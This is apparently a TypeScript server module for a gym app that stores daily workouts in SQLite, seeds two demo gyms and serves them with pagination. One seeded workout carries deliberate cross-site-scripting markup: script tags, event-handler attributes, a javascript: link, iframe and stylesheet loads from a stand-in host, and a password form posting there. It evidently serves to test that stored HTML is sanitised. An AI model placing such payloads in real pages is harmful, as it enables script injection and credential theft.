/*
 * Keeps each gym's daily workouts in SQLite, fills two demo gyms with sample ones and serves them
 * to a signed-in student a page at a time. The schema must exist before `seed` inserts and before
 * `routes` prepares its statements. `seed` turns each sample's age in days into a dated text
 * through `dayBefore`, and the route reads those rows newest first. The gym id from the session,
 * not from the query string, decides which rows are counted and listed.
 */
import type { FastifyInstance } from 'fastify'
import type { Db, ServerContext, ServerModule } from '../context'
import { queryInt } from '../request'
import { GYMS, STAFF } from '../seedData'
import { gymSession, requireGym } from '../session'

/**
 * The author's name is stored next to the staff id because the id becomes null when the staff row
 * is deleted, while the name has to stay on the workout. The index follows the list query's filter
 * and sort order, so a page can be read without sorting the gym's whole history.
 */
const schema = `
CREATE TABLE IF NOT EXISTS treinos_do_dia (
  id INTEGER PRIMARY KEY,
  empresa_id INTEGER NOT NULL REFERENCES empresas(id) ON DELETE CASCADE,
  data TEXT NOT NULL,
  colaborador_id INTEGER REFERENCES colaboradores(id) ON DELETE SET NULL,
  autor TEXT NOT NULL,
  aquecimento TEXT,
  tecnica TEXT,
  treino TEXT
);
CREATE INDEX IF NOT EXISTS treinos_do_dia_empresa ON treinos_do_dia(empresa_id, data DESC, id DESC);
`

export const DEFAULT_WOD_PAGE_SIZE = 30
export const MAX_WOD_PAGE_SIZE = 100

/** A workout as the gym's staff wrote it in the platform's editor. */
export interface SeedWod {
  /** Days before the seed day. */
  diasAtras: number
  /** Staff id; null for a workout signed by a name only (the team, a guest coach). */
  colaboradorId: number | null
  autor: string
  aquecimento: string | null
  tecnica: string | null
  treino: string | null
}

/** Markup a careless copy-and-paste (or a hostile author) could bring: none of it may run or load. */
export const HOSTILE_MARKUP = {
  flag: '__wodPwned',
  outsideHost: 'fora.example',
} as const

const { flag: FLAG, outsideHost: OUTSIDE } = HOSTILE_MARKUP

/**
 * Two days back fills the slot between the two handwritten samples (0 and 1) and the generated
 * ones, which start at 3. Moving it would make two workouts share a day or leave a gap.
 */
const HOSTILE_WOD: SeedWod = {
  diasAtras: 2,
  colaboradorId: STAFF.marcos.id,
  autor: STAFF.marcos.nome,
  aquecimento:
    `<p>Bike 8 min<script>window.${FLAG} = "script"</script></p>` +
    `<p onclick="window.${FLAG} = 'onclick'" onmouseover="window.${FLAG} = 'hover'">Mobilidade de quadril</p>` +
    `<img src="x" onerror="window.${FLAG} = 'onerror'">`,
  tecnica:
    `<p><a href="javascript:window.${FLAG} = 'link'">Veja a técnica</a> do kettlebell swing</p>` +
    `<iframe src="https://${OUTSIDE}/quadro"></iframe>` +
    `<img src="https://${OUTSIDE}/pixel.png" alt="">` +
    `<svg onload="window.${FLAG} = 'svg'"><circle r="4"/></svg>`,
  treino:
    '<p><b>EMOM 12</b></p><ul><li>Ímpar: 15 kettlebell swings</li><li>Par: 10 burpees</li></ul>' +
    `<form action="https://${OUTSIDE}/"><input name="senha"></form>` +
    `<style>@import url(https://${OUTSIDE}/estilo.css);</style>`,
}

const WARMUPS = [
  '<p>Corrida&nbsp;leve 400 m</p><p>2 rounds: 10 air squats, 10 push-ups, 10 sit-ups</p>',
  '<p>Remo 500 m&nbsp;+ mobilidade de ombro</p>',
  '<p>3 rounds:</p><ul><li>200 m corrida</li><li>10 PVC pass-through</li><li>10 good mornings</li></ul>',
  '<p>Pular corda 3 min</p><p>Alongamento dinâmico de posterior</p>',
  '<p><i>Bike</i> 5 min em ritmo confortável</p>',
]
const TECHNIQUES = [
  '<p><b>Agachamento frontal</b>: cotovelos altos, tronco ereto.</p>',
  '<p>Power clean: 5 x 3 com 60% do PR</p>',
  '<p>Kipping pull-up: <u>3 x 5</u> com foco no quadril</p>',
  '<p>Double unders: 5 min de prática livre</p>',
  'Levantamento terra: 5 x 5 com carga moderada',
]
const WORKOUTS = [
  '<p><b>For time</b></p><p>21-15-9</p><ul><li>Thrusters (43/29 kg)</li><li>Pull-ups</li></ul>',
  '<p><b>AMRAP 15</b></p><ol><li>10 wall balls</li><li>10 box jumps</li><li>10 toes to bar</li></ol>',
  '<p><b>5 rounds</b>&nbsp;for time:</p><p>400 m corrida</p><p>15 overhead squats</p>',
  '<p><b>Tabata</b></p><p>Air squat / Push-up / Sit-up / Burpee</p>',
  '<p><b>EMOM 20</b></p><p>Min 1: 12 cal remo</p><p>Min 2: 8 deadlifts</p>',
]

/** The open demo gym's workouts, newest first: more than one page of 30. */
export const CORPO_WODS: readonly SeedWod[] = [
  {
    diasAtras: 0,
    colaboradorId: STAFF.rafael.id,
    autor: STAFF.rafael.nome,
    aquecimento: '<p>Corrida&nbsp;leve</p>',
    tecnica: 'Agachamento',
    treino: '<b>21-15-9</b>',
  },
  {
    diasAtras: 1,
    colaboradorId: null,
    autor: 'Equipe Corpo em Movimento',
    aquecimento: '<p>Mobilidade guiada: <a href="https://www.youtube.com/watch?v=mobilidade10">vídeo de 10 minutos</a></p>',
    tecnica: '<p>Snatch balance, veja o <a href="https://corpoemmovimento.example/tecnica/snatch">passo a passo</a>.</p>',
    treino: '<p><b>For time</b>:&nbsp;50-40-30-20-10</p><p>Double unders e sit-ups</p>',
  },
  HOSTILE_WOD,
  ...Array.from({ length: 33 }, (_, i): SeedWod => {
    // The lists have different lengths, so their combinations keep shifting. For i = 5 this picks
    // Juliana (5 % 4 = 1), the first warm-up (5 % 5 = 0), no technique (5 % 6 = 5) and the third
    // workout (7 % 5 = 2).
    const staff = [STAFF.rafael, STAFF.juliana, STAFF.camila, STAFF.marcos][i % 4]
    // Days run from 3 to 35. With the three entries above, that makes 36 workouts on 36 different
    // days, enough to spill onto a second page of 30.
    return {
      diasAtras: i + 3,
      colaboradorId: staff.id,
      autor: staff.nome,
      aquecimento: WARMUPS[i % WARMUPS.length],
      // some days have no technique part
      tecnica: i % 6 === 5 ? null : TECHNIQUES[i % TECHNIQUES.length],
      treino: WORKOUTS[(i + 2) % WORKOUTS.length],
    }
  }),
]

/** Another gym's workouts: never served to the open gym's students. */
export const FORCA_WODS: readonly SeedWod[] = [
  { diasAtras: 0, colaboradorId: STAFF.bruno.id, autor: STAFF.bruno.nome, aquecimento: '<p>Assault bike 10 cal</p>', tecnica: '<p>Clean and jerk</p>', treino: '<p><b>Grace</b>: 30 clean and jerks</p>' },
  { diasAtras: 1, colaboradorId: STAFF.larissa.id, autor: STAFF.larissa.nome, aquecimento: '<p>Mobilidade</p>', tecnica: null, treino: '<p><b>Cindy</b> AMRAP 20</p>' },
]

const pad = (n: number) => String(n).padStart(2, '0')

/** The seed day minus some days, 06:00 local time, as the server writes dates (no zone). */
function dayBefore(now: number, days: number): string {
  const d = new Date(now)
  // `setDate` accepts zero and negative days and rolls back into the previous month: on 2 March,
  // going back 3 days sets day -1, which is 27 February in a common year. Working on calendar days
  // also keeps the local date right when a clock change makes a day shorter or longer than 24
  // hours.
  d.setDate(d.getDate() - days)
  // Year first and zero-padded parts make text order equal date order, which the query's `ORDER BY
  // w.data` relies on.
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())}T06:00:00`
}

function seed(db: Db, ctx: ServerContext): void {
  const insert = db.prepare(
    `INSERT INTO treinos_do_dia (empresa_id, data, colaborador_id, autor, aquecimento, tecnica, treino)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  )
  // Read once, so that all rows count back from the same day even if midnight passes during
  // seeding.
  const now = ctx.now()
  for (const [gymId, wods] of [
    [GYMS.corpo.id, CORPO_WODS],
    [GYMS.forca.id, FORCA_WODS],
  ] as const) {
    // Null staff ids and null parts go in as SQL NULL. The samples are inserted newest first, so
    // ids grow as dates get older; the list still comes out right because it sorts by date before
    // id.
    for (const w of wods) insert.run(gymId, dayBefore(now, w.diasAtras), w.colaboradorId, w.autor, w.aquecimento, w.tecnica, w.treino)
  }
}

interface WodRow {
  id: number
  data: string
  colaborador_id: number | null
  autor: string
  foto: string | null
  aquecimento: string | null
  tecnica: string | null
  treino: string | null
}

function routes(api: FastifyInstance, ctx: ServerContext): void {
  // Counts workouts without joining staff, so the total doesn't depend on whether an author still
  // has a staff row.
  const count = ctx.db.prepare<[number], { n: number }>('SELECT COUNT(*) AS n FROM treinos_do_dia WHERE empresa_id = ?')
  // staff of another gym never lend their id or photo to this gym's workouts
  const list = ctx.db.prepare<[number, number, number], WodRow>(
    `SELECT w.id, w.data, c.id AS colaborador_id, w.autor, c.foto, w.aquecimento, w.tecnica, w.treino
     FROM treinos_do_dia w
     LEFT JOIN colaboradores c ON c.id = w.colaborador_id AND c.empresa_id = w.empresa_id
     WHERE w.empresa_id = ?
     ORDER BY w.data DESC, w.id DESC
     LIMIT ? OFFSET ?`,
  )

  api.get('/treinododia/getaluno', { preHandler: requireGym }, async (request) => {
    const { gymId } = gymSession(request)
    // A missing number falls back to page 1, and zero or a negative one is raised to 1, so the
    // offset can't go below zero.
    const page = Math.max(1, queryInt(request, 'currentPage') ?? 1)
    // The size ends up between 1 and 100: 500 becomes 100, 0 becomes 1 and a missing value becomes
    // 30. The lower bound matters because SQLite reads a negative LIMIT as no limit.
    const pageSize = Math.min(MAX_WOD_PAGE_SIZE, Math.max(1, queryInt(request, 'pageSize') ?? DEFAULT_WOD_PAGE_SIZE))
    const totalItems = count.get(gymId)?.n ?? 0
    // a page far past the end is just empty (and keeps the offset within SQLite's range)
    const offset = Math.min((page - 1) * pageSize, totalItems)
    // With the 36 seeded workouts, page 2 of 30 has offset 30 and returns the last 6. Page 9 would
    // have offset 240, is held at 36 and returns an empty list, while `totalItems` still says 36.
    return {
      totalItems,
      treinos: list.all(gymId, pageSize, offset).map((w) => ({
        Id: w.id,
        Data: w.data,
        Colaborador: w.autor,
        IdColaborador: w.colaborador_id,
        UrlFotoColaborador: ctx.mediaUrl(w.foto),
        Aquecimento: w.aquecimento,
        Tecnica: w.tecnica,
        Treino: w.treino,
      })),
    }
  })
}

export const treinododia: ServerModule = { name: 'treinododia', schema, seed, routes }
